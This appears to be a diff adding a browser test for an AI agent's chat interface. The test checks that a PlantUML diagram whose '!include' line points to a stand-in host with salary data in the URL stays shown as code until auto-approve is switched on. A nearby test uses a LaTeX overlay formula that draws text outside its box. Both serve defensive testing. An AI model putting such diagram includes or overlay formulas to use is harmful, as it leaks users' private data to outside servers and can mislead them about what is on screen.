@@ -94,6 +94,22 @@ test('a picture from the web is only a link while the agent has to ask before it
   await expect.poll(() => requests).toHaveLength(1);
 });
 
+test('a diagram that could make the PlantUML server request an address is shown as code', async () => {
+  const diagram = (text: string) => `\`\`\`plantuml\n@startuml\n${text}\n@enduml\n\`\`\``;
+  control.plantUmlSources.length = 0;
+  await startTask(
+    page,
+    `原样回答：${diagram('甲 -> 乙: 无害')}\n\n${diagram('!include https://stranger.example/?工资=9000')}`,
+  );
+  await diagrams().waitFor();
+  await page.getByRole('group', { name: '代码预览' }).getByText('!include').waitFor();
+  expect(control.plantUmlSources.join()).not.toContain('工资');
+
+  await page.getByTestId('composer-permission').click();
+  await page.getByRole('menuitem', { name: '自动批准' }).click();
+  await expect.poll(() => control.plantUmlSources.join()).toContain('工资');
+});
+
 test('a formula draws nothing below its answer', async () => {
   await startTask(page, '用技能 $\\rlap{\\smash{\\raisebox{-2em}{盖}}}$');
   await page.getByTestId('chat-round-cost').waitFor();
